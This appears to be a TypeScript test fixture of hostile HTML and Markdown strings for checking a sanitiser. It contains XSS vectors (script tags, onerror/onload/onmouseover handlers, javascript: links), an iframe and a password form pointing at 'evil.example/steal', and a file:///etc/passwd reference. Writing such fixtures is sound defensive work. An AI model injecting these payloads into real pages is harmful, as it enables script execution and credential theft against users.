/** Server text that tries to run code, reach the app or load from hosts nobody configured. */
export const hostileHtml = [
  '<h3 id="html-title">HTML from the server</h3>',
  '<p>Plain text stays.</p>',
  '<script>window.hacked = "script"</script>',
  '<img src="data:image/gif;base64,R0lGOD" onerror="window.hacked = \'onerror\'">',
  '<p><a id="js-link" href="javascript:window.hacked = \'link\'">a javascript: link</a></p>',
  '<svg width="40" height="40" onload="window.hacked = \'svg onload\'"><script>window.hacked = "svg script"</script><circle cx="20" cy="20" r="18" fill="#ef7171"/></svg>',
  '<iframe id="unknown-frame" src="https://evil.example/embed"></iframe>',
  '<form action="https://evil.example/steal"><input name="password" placeholder="password"></form>',
  '<div onmouseover="window.hacked = \'handler\'">hover me</div>',
  '<style>body { display: none !important }</style>',
].join('');

/**
 * Joined with newlines, unlike the HTML above, because the empty strings must become the blank
 * lines that separate Markdown blocks. Markdown syntax and raw tags are mixed so that both ways
 * into the page are covered. Each script writes its own text to window.hacked, so 'md-link' or 'md
 * onerror' would tell which entry ran.
 */
export const hostileMarkdown = [
  '## Markdown from the server',
  '',
  'Line one<br>line two',
  '',
  '[a javascript: link](javascript:window.hacked="md-link")',
  '',
  '![local file](file:///etc/passwd)',
  '',
  '<script>window.hacked = "md script"</script><img src="data:image/gif;base64,R0lGOD" onerror="window.hacked = \'md onerror\'">',
].join('\n');
